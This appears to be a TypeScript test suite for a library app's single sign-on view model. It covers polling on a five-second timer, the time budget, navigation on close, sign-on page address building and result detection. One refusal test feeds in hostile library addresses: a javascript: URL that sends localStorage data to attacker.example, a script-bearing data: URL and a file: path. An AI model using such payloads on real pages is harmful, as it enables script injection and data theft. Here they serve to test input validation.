/*
 * Drives the single sign-on view model through an in-memory browser and a real navigator, with
 * fake timers standing in for the five-second poll. openScreen pushes the screen's entry, builds
 * the model and calls init; a test then makes the session report page events, advances time with
 * ticks and reads how the pushed promise settled. The remaining groups check the page address and
 * the rule that tells a result from an empty answer. Navigation, services and records are shared
 * variables rebuilt before each test, so changes to them must come before openScreen, whose init
 * reads them.
 */
import { getLanguageValue, loadLanguage } from '../../l10n/getLanguageValue';
import { MemoryEmbeddedBrowser } from '../../platform/embeddedBrowser/MemoryEmbeddedBrowser';
import { NavigationService } from '../../routes/NavigationService';
import { Routes } from '../../routes/Routes';
import { CryptoService } from '../../utilities/CryptoService';
import { recentLogLines } from '../../utilities/log';
import type { UserRecords } from '../../utilities/UserRecords';
import { createTestServices, type TestServices } from '../../test/testServices';
import {
  isSsoResult,
  SSO_RESULT_SCRIPT,
  SSO_USER_AGENT,
  ssoPageUrl,
  SSOViewModel,
} from './SSOViewModel';

const ADDRESS = 'https://library.example/sso/giris';
/**
 * Keeps the quotes a web view puts around a text, because the model hands the answer on unchanged.
 * isSsoResult never decrypts it, so it need not be real cipher text.
 */
const RESULT = '"U2FsdGVkX1+abc/def=="';

let navigation: NavigationService;
let services: TestServices;
let records: UserRecords;
/** The messages shown, as [type, text]. */
const shown = () => services.ui.texts();

/** The screen's view model over a browser of its own. */
function screenOf(address: string, browser: MemoryEmbeddedBrowser) {
  // The model opens its browser session in the constructor, so the adapter must be in place before
  // the model is built.
  services.adapters.embeddedBrowser = browser;
  return new SSOViewModel(address, services, { navigation });
}

beforeAll(async () => {
  await loadLanguage('0');
});

beforeEach(async () => {
  // Must come before any model starts its setInterval; an interval made on the real clock would
  // not move with ticks.
  vi.useFakeTimers();
  navigation = NavigationService.resetForTest();
  // The page that has to be on top again once the sign-on screen closes.
  navigation.attach({ name: '/login' });
  services = await createTestServices();
  records = services.session;
  records.libraryUrl = 'https://library.example/lib/KTP002';
  records.selectedLibrary = { ktpkodu: 'KTP002', ssogiris: ADDRESS };
});

afterEach(() => {
  vi.useRealTimers();
});

/** The sign-on screen pushed over the sign-in screen, its result promise and its model. */
function openScreen(results: string[] = []) {
  // Pushed before the model is built: the constructor remembers the key of the topmost page, and
  // that key decides which entry close removes.
  const closed = navigation.push<string>(Routes.sso, ADDRESS);
  const browser = new MemoryEmbeddedBrowser(results);
  const vm = screenOf(ADDRESS, browser);
  vm.init();
  const session = browser.last!;
  // The wrapper object keeps two cases apart: undefined means the screen is still open, while {
  // result: undefined } means it closed without a result.
  let outcome: { result: string | undefined } | undefined;
  void closed.then((result) => (outcome = { result }));
  return { vm, session, outcome: () => outcome };
}

/**
 * One tick equals SSO_POLL_MS. The async form also lets promises settle between steps, so the
 * awaited script answer is handled before the next poll.
 */
async function ticks(n: number) {
  for (let i = 0; i < n; i++) await vi.advanceTimersByTimeAsync(5000);
}

describe('SSOViewModel', () => {
  it('opens the sign-on page with the app user agent, then clears the cache', () => {
    const { session } = openScreen();
    // The order matters: the user agent has to be set before the first request goes out, and the
    // cache is cleared only after loadUrl has accepted the address.
    expect(session.calls).toEqual(['setUserAgent', 'loadUrl', 'clearCacheAndLocalStorage']);
    expect(session.userAgent).toBe(SSO_USER_AGENT);
    expect(session.loadedUrls).toEqual([
      ssoPageUrl(records.libraryUrl, ADDRESS, 'KTP002', CryptoService.instance),
    ]);
  });

  it('polls only once a page has finished loading', async () => {
    const { vm, session } = openScreen();
    await ticks(3);
    expect(session.scripts).toEqual([]);
    session.finishPage();
    await ticks(2);
    expect(session.scripts).toEqual([SSO_RESULT_SCRIPT, SSO_RESULT_SCRIPT]);
    // Two polls cost 5 s each, 300 - 10 = 290; the three ticks before the page finished cost
    // nothing, as no timer ran.
    expect(vm.remainingSeconds).toBe(290);
  });

  it.each([
    ['"null"', 'null'],
    ['empty', ''],
    ['an empty text in quotes', '""'],
  ])('polls again after a %s answer and closes with the next real result', async (_c, answer) => {
    // The session gives one scripted answer per evaluation, so the first poll gets the empty one
    // and the second gets the result.
    const { vm, session, outcome } = openScreen([answer, RESULT]);
    session.finishPage();
    await ticks(1);
    expect(outcome()).toBeUndefined();
    expect(vm.isPolling).toBe(true);
    await ticks(1);
    expect(outcome()).toEqual({ result: RESULT });
    expect(vm.isPolling).toBe(false);
    expect(session.closed).toBe(true);
    expect(navigation.currentName).toBe('/login');
  });

  // The budget is checked with "below zero": after 60 ticks 300 - 60 * 5 = 0 still polls, and the
  // 61st reaches -5 and closes before running the script, so the count stays at 60.
  it('closes without a result and says so at the 61st tick', async () => {
    const { vm, session, outcome } = openScreen();
    session.finishPage();
    await ticks(60);
    expect(outcome()).toBeUndefined();
    expect(session.scripts).toHaveLength(60);
    expect(vm.remainingSeconds).toBe(0);
    await ticks(1);
    expect(outcome()).toEqual({ result: undefined });
    expect(session.scripts).toHaveLength(60);
    expect(vm.isPolling).toBe(false);
    expect(shown()).toEqual([['error', getLanguageValue('islemYapilmadi2')]]);
    // Without this, a missing translation could let the comparison above pass with an empty text
    // on both sides.
    expect(getLanguageValue('islemYapilmadi2')).not.toBe('');
  });

  // Thirty ticks on the first page use 150 s, the ten during loading use none, and thirty on the
  // second page use the other 150 s. The next tick overruns the budget, since a new page does not
  // refill it.
  it('stops polling while a page loads and keeps the time spent across pages', async () => {
    const { vm, session, outcome } = openScreen();
    session.finishPage('https://library.example/a');
    await ticks(30);
    session.startPage('https://library.example/b');
    expect(vm.isPolling).toBe(false);
    await ticks(10);
    expect(session.scripts).toHaveLength(30);
    session.finishPage('https://library.example/b');
    expect(vm.isPolling).toBe(true);
    await ticks(30);
    expect(vm.remainingSeconds).toBe(0);
    expect(outcome()).toBeUndefined();
    await ticks(1);
    expect(outcome()).toEqual({ result: undefined });
    expect(recentLogLines()).toContain('onNavigationRequest');
  });

  // onPageFinished stops the running interval before it starts another; otherwise two finished
  // reports would spend the budget twice as fast.
  it('runs one poll however often pages report that they finished', async () => {
    const { session } = openScreen();
    session.finishPage();
    session.finishPage();
    await ticks(1);
    expect(session.scripts).toHaveLength(1);
  });

  it('stops the timer and the browser when the screen leaves', async () => {
    const { vm, session } = openScreen();
    session.finishPage();
    await ticks(1);
    await navigation.pop();
    vm.dispose();
    expect(vm.isPolling).toBe(false);
    expect(session.closed).toBe(true);
    // Seventy ticks go beyond the 61 that end the budget, so a surviving timer would show up as
    // extra scripts or as the time-up message.
    await ticks(70);
    expect(session.scripts).toHaveLength(1);
    expect(shown()).toEqual([]);
  });

  it('leaves the screen below alone when a result arrives after the user went back', async () => {
    let answer!: (text: string) => void;
    const { vm, session, outcome } = openScreen();
    // Holds the script answer back, so the test can pop the screen while tick is still awaiting
    // it.
    session.evaluate = () => new Promise<string>((resolve) => (answer = resolve));
    session.finishPage();
    await ticks(1);
    await navigation.pop();
    expect(outcome()).toEqual({ result: undefined });
    // The model is not disposed yet, so what protects the sign-in page is close looking up its own
    // entry key: the key has left the stack, and nothing is popped.
    answer(RESULT);
    await vi.advanceTimersByTimeAsync(0);
    expect(navigation.currentName).toBe('/login');
    expect(navigation.stack.value).toHaveLength(1);
    vm.dispose();
  });

  it('pops the screen when the user closes the platform browser window', () => {
    const { session, outcome } = openScreen();
    session.closeByUser();
    // The pushed promise settles after closeByUser has returned, so the expectation is retried
    // until it holds.
    return vi.waitFor(() => expect(outcome()).toEqual({ result: undefined }));
  });

  it('reloads the page from the refresh action', () => {
    const { vm, session } = openScreen();
    vm.reload();
    expect(session.reloads).toBe(1);
  });

  it('lets the page of the sign-on address answer besides the page it opens', () => {
    const browser = new MemoryEmbeddedBrowser();
    screenOf('https://idp.example:8443/sso/giris', browser);
    // The port belongs to the origin and the path does not. The list is passed when the session
    // opens, so init is not needed here.
    expect(browser.last?.options.trustedOrigins).toEqual(['https://idp.example:8443']);
  });

  const errors = shown;

  it.each([
    ['javascript:', 'javascript:fetch("https://attacker.example/?"+localStorage.length)//'],
    ['JavaScript: after a blank', ' JavaScript:alert(document.domain)//'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['file:', 'file:///etc'],
  ])(
    'refuses a library address of %s: nothing opens, the screen closes with a message',
    async (_c, url) => {
      // The library address is the start of the page address, so its scheme decides whether
      // loadUrl accepts the whole. The refusal makes init return before the cache is cleared.
      records.libraryUrl = url;
      const { session, outcome } = openScreen();
      await vi.advanceTimersByTimeAsync(0);
      expect(session.loadedUrls).toEqual([]);
      expect(session.refusedUrls).toHaveLength(1);
      expect(session.calls).not.toContain('clearCacheAndLocalStorage');
      expect(outcome()).toEqual({ result: undefined });
      expect(errors()).toEqual([['error', getLanguageValue('_baglantiAcilamadi')]]);
      await ticks(5);
      expect(session.scripts).toEqual([]);
    },
  );

  it('closes at once, saying single sign-on needs the app, when the page cannot be read', async () => {
    const { vm, session, outcome } = openScreen();
    // Starts the poll first, so that isPolling being false afterwards shows that closing stopped
    // it.
    session.finishPage();
    session.unreadablePage();
    await vi.advanceTimersByTimeAsync(0);
    expect(outcome()).toEqual({ result: undefined });
    expect(vm.isPolling).toBe(false);
    expect(session.closed).toBe(true);
    expect(errors()).toEqual([['error', getLanguageValue('_ssoTarayicidaDesteklenmiyor')]]);
  });

  it("says the same when the browser refuses the web address (a page of the app's own origin)", async () => {
    const browser = new MemoryEmbeddedBrowser();
    const closed = navigation.push<string>(Routes.sso, ADDRESS);
    const vm = screenOf(ADDRESS, browser);
    // Replaced between construction and init, which is why openScreen is not used. The address
    // itself is http(s), so init picks the browser message over the one for a bad address.
    browser.last!.loadUrl = () => false;
    vm.init();
    await expect(closed).resolves.toBeUndefined();
    expect(errors()).toEqual([['error', getLanguageValue('_ssoTarayicidaDesteklenmiyor')]]);
  });
});

describe('ssoPageUrl', () => {
  it('carries the enciphered sign-on address and the MD5 of the library code', () => {
    const crypto = CryptoService.instance;
    const url = ssoPageUrl('https://lib.example/x', 'https://lib.example/sso giris', 'KTP002');
    const m =
      /^https:\/\/lib\.example\/x\/dorvik\/inc\/paggiris\.inc\.php\?dIstekTuru=(.+)&hash=(.+)$/.exec(
        url,
      );
    expect(m).not.toBeNull();
    // Comparing with a second encryption works only while the same text enciphers to the same
    // cipher text.
    expect(m![1]).toBe(crypto.encryptAESCBC('https://lib.example/sso giris'));
    expect(crypto.decryptAESCBC(m![1]!)).toBe('https://lib.example/sso giris');
    expect(m![2]).toBe(crypto.md5Converter('KTP002'));
    expect(m![2]).toMatch(/^[0-9a-f]{32}$/);
  });

  it('writes every blank of the cipher text as "+"', () => {
    // Two blanks in the stub's cipher text show that the replacement covers each of them, not just
    // the first.
    const crypto = { encryptAESCBC: () => 'ab c d==', md5Converter: () => 'h' };
    expect(ssoPageUrl('L', 'S', 'K', crypto)).toBe(
      'L/dorvik/inc/paggiris.inc.php?dIstekTuru=ab+c+d==&hash=h',
    );
  });

  // init passes an empty code when the library has no ktpkodu. ssoPageUrl has no branch for that,
  // so the empty hash comes from md5Converter.
  it('sends an empty hash for a library without a code', () => {
    expect(ssoPageUrl('L', 'S', '')).toMatch(/&hash=$/);
  });
});

describe('isSsoResult', () => {
  // Quotes are removed before trimming, so a quoted pair of blanks ends up empty and counts as no
  // result.
  it.each([
    [undefined, false],
    ['', false],
    ['null', false],
    ['"null"', false],
    ['""', false],
    ['"  "', false],
    [RESULT, true],
    ['abc', true],
  ])('%j → %s', (answer, expected) => {
    expect(isSsoResult(answer)).toBe(expected);
  });
});
